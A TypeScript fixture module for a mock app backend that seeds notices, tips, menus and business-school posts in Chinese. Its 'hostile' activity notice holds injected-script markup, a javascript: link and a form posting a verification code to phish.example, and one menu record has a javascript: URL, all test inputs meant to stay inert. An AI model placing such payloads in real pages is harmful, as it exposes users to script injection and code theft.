/**
 * Content: the banner notices, the notice bar's tips, the activity notices,
 * the app menu that the search reads and the business-school posts, with the
 * routes that serve them. Every list comes whole; nothing here changes.
 */
import type { Picture } from '../pictures.ts';
import { GET, POST, Route, ok, page } from '../route-kit.ts';
import { empty, rec, str } from '../schema.ts';
import { DAY, Row, Rgb, UNSAFE_HTML, audit, formatTime, notice } from '../records.ts';

/** Business-school list of each segment key. */
export const SCHOOL_PATHS: Record<string, string> = {
  xs: 'api/SM_List/getNewPersion',
  tp: 'api/SM_List/getPicture',
  sp: 'api/SM_List/getVideos',
  zx: 'api/SM_List/getInfo',
};

/**
 * Handlers read the store at request time, so a changed list shows in the next reply. The menu
 * search is a plain, case-sensitive substring test: "拼团" finds both 我的拼团 and 拼团. A null menuName
 * counts as empty text, so only an empty MenuName returns that record, along with all others. The
 * school routes are built from SCHOOL_PATHS, one GET for each key.
 */
export const contentRoutes: Route[] = [
  POST('api/App_menu/queryAppMenuByName', rec({ MenuName: str }), ({ store, body }) =>
    ok(store.menus.filter((row) => String(row['menuName'] ?? '').includes(body.MenuName)), null),
  ),
  POST('api/App_activenotice/GetPageData', empty, ({ store }) => page(store.activityNotices)),
  POST('api/App_tips/GetPageData', empty, ({ store }) => page(store.tips)),
  POST('api/App_notice/GetPageData', empty, ({ store }) =>
    store.bannerRefusal ? { status: 1, msg: store.bannerRefusal, rows: [] } : page(store.banners),
  ),
  ...Object.entries(SCHOOL_PATHS).map(([kind, path]) => GET(path, ({ store }) => ok(store.school[kind], null))),
];

/** The pictures that the notices and posts name. */
export function addContentPictures(add: (path: string, w: number, h: number, a: Rgb, b: Rgb) => Map<string, Picture>): void {
  // The paths must equal those that contentSeed writes into its rows and HTML; renaming one side
  // alone leaves a notice pointing at a picture that was not added here.
  add('upload/notice/banner1.png', 750, 300, [255, 112, 67], [255, 202, 40]);
  add('upload/notice/banner2.png', 750, 300, [66, 165, 245], [38, 198, 218]);
  add('upload/notice/banner3.png', 750, 300, [102, 187, 106], [212, 225, 87]);
  for (let i = 1; i <= 5; i++) add(`upload/notice/activity${i}.png`, 320, 180, [171, 71, 188], [255, 138, 101]);
  add('upload/notice/inline1.png', 600, 240, [255, 241, 118], [251, 140, 0]);
  // Follows the name pattern of the posts' img in contentSeed: key "xs" gives
  // upload/school/xs1.png to xs3.png.
  for (const kind of Object.keys(SCHOOL_PATHS)) {
    for (let i = 1; i <= 3; i++) add(`upload/school/${kind}${i}.png`, 600, 320, [38, 166, 154], [200, 230, 201]);
  }
}

/**
 * A notice that tries everything at once: a script, an event handler, a
 * `javascript:` link and a form (and markup in its title). Shown, it must
 * stay inert. A function, since the seed module is still loading when this
 * one is.
 */
function hostileNoticeHtml(): string {
  // The link, if it ever ran, would set window.__fixtureLinkRan. The menu record with a script
  // address sets a flag of its own, __fixtureMenuRan, so the two cases can be told apart.
  return (
    '<p>近期有不法分子冒充平台客服，以“账户异常”为由索要验证码，请提高警惕。</p>' +
    UNSAFE_HTML +
    '<p><a href="javascript:window.__fixtureLinkRan = true">点击领取补偿</a></p>' +
    '<form action="https://phish.example/collect"><input name="code" value="验证码"></form>'
  );
}

/**
 * The id and order number come from the position i: the first record gets menu_Id 100 and orderNo
 * 1. Inserting a record in the middle of the list therefore renumbers all that follow.
 */
function menuRecord(i: number, name: string | null, url: string | null | undefined): Row {
  const row: Row = {
    menu_Id: 100 + i,
    menuName: name,
    auth: null,
    icon: null,
    description: null,
    enable: 1,
    orderNo: i + 1,
    tableName: null,
    parentId: 0,
    createDate: '2024-01-01 00:00:00',
    creator: '系统管理员',
    modifyDate: null,
    modifier: null,
  };
  // Null and undefined are different cases: null is stored as a url of null (常见问题), while
  // undefined leaves the key out of the record altogether (帮助中心).
  if (url !== undefined) row['url'] = url;
  return row;
}

export function contentSeed(now: Date) {
  // Takes an offset from now in milliseconds; negative values lie in the past, so the notices keep
  // their age whenever the seed is made.
  const t = (offsetMs: number) => formatTime(new Date(now.getTime() + offsetMs));

  const banners: Row[] = [
    notice(
      101,
      '岚朔春季置换节火热开启',
      'upload/notice/banner1.png',
      '<p>春季置换节期间，置换手续费八折优惠。</p><p><img src="upload/notice/inline1.png" alt="置换节海报"></p>' +
        '<p>活动细则请见<a href="upload/notice/rules.html">置换节说明</a>。</p>',
      t(-2 * DAY),
    ),
    notice(102, '商城新品上架，兑换券限时加赠', 'upload/notice/banner2.png', '<p>新品上架首周，兑换即赠 <strong>10 张</strong>商品兑换券。</p>', t(-5 * DAY)),
    notice(103, '生态树种植计划升级公告', 'upload/notice/banner3.png', '<p>生态树产量规则升级，详情请查看生态页 main 栏目。</p>', t(-9 * DAY)),
  ];
  const tips: Row[] = [
    notice(201, '系统将于本周六 02:00-04:00 进行升级维护', '', '<p>维护期间暂停置换与提现服务，给您带来不便敬请谅解。</p>', t(-1 * DAY)),
    notice(202, '请勿向陌生人透露验证码和交易密码', '', '<p>平台工作人员不会以任何理由索要您的验证码和交易密码。</p>', t(-3 * DAY)),
  ];
  // Row 303 carries markup in its title as well as the hostile body. Row 305 is written out by
  // hand with a null Pic, the case of a notice without a picture.
  const activityNotices: Row[] = [
    notice(301, '五一拼团狂欢，连续拼团送好礼，活动期间每日签到再领额外奖励', 'upload/notice/activity1.png', '<p>活动期间连续拼团满 7 天，额外奖励 50 YRL。</p>', t(-1 * DAY)),
    notice(302, '邀请好友注册，双方各得兑换券', 'upload/notice/activity2.png', '<p>每成功邀请一位有效会员，双方各得 20 张商品兑换券。</p>', t(-4 * DAY)),
    notice(303, '警惕冒充客服<b>诈骗</b>', 'upload/notice/activity3.png', hostileNoticeHtml(), t(-5 * DAY)),
    notice(304, '生态树兑换限时九折', 'upload/notice/activity4.png', '<p>本周内兑换任意生态树享九折优惠。</p>', t(-6 * DAY)),
    { id: 305, Title: '商学院新手课程上线', Pic: null, Content: '<p>新手课程帮助您快速了解平台玩法。</p>', CreateDate: t(-12 * DAY) },
  ];

  // The tuple cast keeps name and url apart. Without it each pair would be inferred as an array of
  // one union type, and name could then be undefined, which menuRecord does not accept.
  const menus: Row[] = (
    [
      ['注册', 'register'],
      ['更换手机号', 'sjh'],
      ['实名认证', 'smrz'],
      ['个人活跃度', 'grhyd'],
      ['门票', 'menpiao'],
      ['扫一扫', 'qrscanner'],
      ['购物规则', 'sc/gwgz'],
      ['我的拼团', 'minepintuan'],
      ['商城', 'sc'],
      ['拼团', 'pintuan'],
      ['生态树', 'sts'],
      ['我的任务', 'wdrw'],
      ['活动公告', 'hdgg'],
      ['商学院', '/sxy'],
      ['联系客服', 'kflb'],
      ['我的团队', 'wdtd'],
      ['切换城市', 'cityselect'],
      // Records that must never lead anywhere.
      ['官方网站', 'https://www.siltharbrook.example/'],
      ['下载中心', '//download.siltharbrook.example/app'],
      ['订单详情', 'ddxq?orderCode=SO202405110001&type=dfx'],
      ['客服热线', 'javascript:window.__fixtureMenuRan = true'],
      ['旧版入口', 'nosuchpage'],
      ['帮助中心', undefined],
      ['常见问题', null],
      [null, 'menpiao'],
    ] as [string | null, string | null | undefined][]
  ).map(([name, url], i) => menuRecord(i, name, url));

  // The keys must match SCHOOL_PATHS, since each school route looks up its list by that key. The
  // null text belongs to the third zx post, which also gets no picture below.
  const schoolTexts: Record<string, (string | null)[]> = {
    xs: ['新手入门：三分钟了解置换中心', '新手必读：如何设置交易密码', '新手指南：生态树怎么兑换'],
    tp: ['图解拼团流程', '图解商城兑换：<b>三步</b>完成下单', '图解邀请好友'],
    sp: ['视频：置换操作演示', '视频：上传付款凭证', '视频：申诉流程说明'],
    zx: ['资讯：平台四月运营报告', '资讯：生态树产量调整说明', null],
  };
  // Each post is two days older than the one before: i = 0, 1, 2 gives 2, 4 and 6 days ago, so
  // every list runs from newest to oldest.
  const school: Record<string, Row[]> = Object.fromEntries(
    Object.entries(schoolTexts).map(([kind, texts]) => [
      kind,
      texts.map((text, i) => ({
        uuid: `sm-${kind}-${i + 1}`,
        smText: text,
        img: kind === 'zx' && i === 2 ? null : `upload/school/${kind}${i + 1}.png`,
        smType: kind,
        ...audit(t(-(i + 1) * 2 * DAY)),
      })),
    ]),
  );

  // The routes read these property names from the store. The cast on bannerRefusal widens its
  // type, which would otherwise be plain null and reject a text.
  return {
    banners,
    /** When set, the banner list is refused with this `msg` (patch it to a text). */
    bannerRefusal: null as string | null,
    tips,
    activityNotices,
    menus,
    school,
  };
}
